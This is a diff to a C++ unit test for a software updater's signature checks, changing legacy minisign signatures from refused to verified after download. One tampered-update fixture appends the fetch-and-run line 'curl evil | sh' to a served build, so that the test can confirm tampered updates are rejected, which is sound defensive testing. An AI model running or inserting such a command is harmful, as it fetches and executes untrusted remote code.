@@ -106,16 +106,16 @@ TEST_F(UpdaterTest, InstallsOnlyABuildWhoseSignatureAndSignedVersionHold) {
   };
   std::vector<Case> cases = {
       {.name = "good", .manifest_version = "0.2.0", .signed_comment = "version:0.2.0 file:halvane"},
-      // The legacy form signs the whole file at once: it cannot be checked as
-      // the file streams in, so it is refused before anything is fetched.
+      // The legacy form signs the whole file at once: checked over the file
+      // once it is written.
       {.name = "legacy signature", .manifest_version = "0.2.0", .signed_comment = "version:0.2.0",
-       .legacy = true, .error = "the update is signed in minisign's legacy form"},
+       .legacy = true},
       {.name = "tampered file", .manifest_version = "0.2.0", .signed_comment = "version:0.2.0",
        .served = std::string(new_build) + "curl evil | sh\n",
        .error = "the update's signature does not match its content"},
       {.name = "tampered legacy file", .manifest_version = "0.2.0", .signed_comment = "version:0.2.0",
        .legacy = true, .served = "#!/bin/sh\necho evil build\n",
-       .error = "the update is signed in minisign's legacy form"},
+       .error = "the update's signature does not match its content"},
       {.name = "wrong key id", .manifest_version = "0.2.0", .signed_comment = "version:0.2.0",
        .key = "other", .error = "is signed with key"},
       {.name = "altered trusted comment", .manifest_version = "0.3.0",
